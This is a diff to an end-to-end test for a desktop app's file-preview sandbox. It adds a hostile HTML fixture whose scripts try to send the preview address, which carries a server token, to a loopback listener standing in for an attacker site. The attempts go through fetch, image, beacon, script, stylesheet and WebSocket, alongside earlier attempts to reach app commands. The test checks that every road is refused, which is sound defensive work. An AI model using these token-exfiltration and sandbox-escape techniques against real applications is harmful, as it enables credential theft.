@@ -2,7 +2,9 @@
 // the shell's own page policy: an SVG image carrying scripts, handlers, external
 // references and a script link shows as an image in the Files screen and in a detached
 // viewer window (920 × 720, centred on the screen), and nothing in it runs or fetches; an
-// HTML page whose scripts run in their sandboxed frame reaches no command by any road;
+// HTML page whose scripts run in their sandboxed frame reaches no command by any road, and
+// cannot send its preview address (which carries the preview server's token) to another
+// site, a loopback listener standing for one;
 // a PDF is drawn by pdf.js and a FITS image from bytes fetched from its preview address.
 // Needs xdotool (scripts/setup installs it).
 import assert from 'node:assert/strict';
@@ -107,7 +109,8 @@ test('files preview in the window: hostile ones inertly, also in a centred detac
 </svg>`,
   );
   // The HTML page's scripts do run, inside the preview frame's sandbox; each road tries
-  // to write a marker file, and the page reports what it tried to the listener.
+  // to write a marker file, others try to send the page's address to the listener, and
+  // the page reports what it tried to the window by a message (the one thing it may send).
   writeFileSync(
     path.join(base, 'hostile-window.html'),
     `<!doctype html><html><body><p>hostile page</p><script>
@@ -120,7 +123,14 @@ test('files preview in the window: hostile ones inertly, also in a centred detac
   attempt('postMessage', () => parent.postMessage({ cmd: 'write_workspace_file', args: JSON.parse(args('post')) }, '*'));
   attempt('topNavigation', () => { top.location.href = 'quamor://app/files?navigated'; });
   attempt('open', () => { const w = window.open('quamor://app/files?popup'); if (!w) throw new Error('refused'); });
-  Promise.allSettled(settle).then(() => { new Image().src = '${out}/done?' + encodeURIComponent(tries.join(',')); });
+  const leak = encodeURIComponent(location.href);
+  attempt('leakFetch', () => fetch('${out}/leak-fetch?' + leak, { mode: 'no-cors' }));
+  attempt('leakImage', () => new Promise((resolve, reject) => { const i = new Image(); i.onload = resolve; i.onerror = () => reject(new Error('refused')); i.src = '${out}/leak-image?' + leak; }));
+  attempt('leakBeacon', () => { if (!navigator.sendBeacon('${out}/leak-beacon?' + leak, 'x')) throw new Error('refused'); });
+  attempt('leakScript', () => new Promise((resolve, reject) => { const s = document.createElement('script'); s.onload = resolve; s.onerror = () => reject(new Error('refused')); s.src = '${out}/leak-script?' + leak; document.head.append(s); }));
+  attempt('leakStyle', () => new Promise((resolve, reject) => { const l = document.createElement('link'); l.rel = 'stylesheet'; l.onload = resolve; l.onerror = () => reject(new Error('refused')); l.href = '${out}/leak-style?' + leak; document.head.append(l); }));
+  attempt('leakSocket', () => { new WebSocket('${out.replace('http:', 'ws:')}/leak-socket?' + leak); });
+  Promise.allSettled(settle).then(() => parent.postMessage('preview-report:' + tries.join(','), '*'));
 </script></body></html>`,
   );
 
@@ -179,6 +189,9 @@ test('files preview in the window: hostile ones inertly, also in a centred detac
   assert.equal(await inPage(`return location.pathname;`, label), '/detached');
 
   // The HTML page in the main window, framed from the preview server in its sandbox.
+  await inPage(`window.__previewReports = [];
+    addEventListener('message', (e) => { if (typeof e.data === 'string' && e.data.startsWith('preview-report:')) window.__previewReports.push(e.data.slice(15)); });
+    return true;`);
   await clickButton('hostile-window.html');
   const frame = await pageUntil(
     `const f = document.querySelector('iframe[title="HTML preview"]'); return f && { sandbox: f.getAttribute('sandbox'), src: f.src };`,
@@ -186,10 +199,13 @@ test('files preview in the window: hostile ones inertly, also in a centred detac
   );
   assert.equal(frame.sandbox, 'allow-scripts');
   assert.match(frame.src, /^http:\/\/127\.0\.0\.1:\d+\//);
-  const done = await until(() => hits.find((h) => h.startsWith('/done?')), `the hostile page never reported (hits: ${hits})`, 20000);
-  const tried = decodeURIComponent(done.slice('/done?'.length));
-  for (const road of ['parent', 'top', 'handlers', 'fetch', 'topNavigation', 'open']) {
+  const tried = await pageUntil(`return window.__previewReports[0];`, 'the hostile page\'s report');
+  for (const road of ['parent', 'top', 'handlers', 'fetch', 'topNavigation', 'open', 'leakFetch', 'leakImage', 'leakBeacon', 'leakScript', 'leakStyle', 'leakSocket']) {
     assert.match(tried, new RegExp(`${road}:`), `the hostile page did not try ${road}: ${tried}`);
+  }
+  // The page's own policy refused every road to the listener before it was sent.
+  for (const road of ['leakFetch', 'leakImage', 'leakScript', 'leakStyle']) {
+    assert.doesNotMatch(tried, new RegExp(`${road}:answered`), `the ${road} road reached the listener: ${tried}`);
   }
 
   // A PDF: pdf.js in the window reads it from the preview server and draws its page.
@@ -222,10 +238,10 @@ test('files preview in the window: hostile ones inertly, also in a centred detac
   );
   assert.equal(fetched.length, 1, `the FITS bytes did not come from the preview server: ${JSON.stringify(fetched)}`);
 
-  // Nothing but the HTML page's report reached the listener, no marker was written, the
-  // main window still shows the Files screen and no other window opened.
+  // Nothing reached the listener (the page's address least of all), no marker was written,
+  // the main window still shows the Files screen and no other window opened.
   await app.answer('log_debug', { message: 'window viewer e2e settled' });
-  assert.deepEqual(hits.filter((h) => !h.startsWith('/done?')), []);
+  assert.deepEqual(hits, [], `the listener was reached: ${hits.join(', ')}`);
   for (const road of ['svg', 'parent', 'top', 'handlers', 'fetch', 'post']) {
     assert.equal(existsSync(path.join(base, marker(road))), false, `the ${road} road wrote its marker (${tried})`);
   }
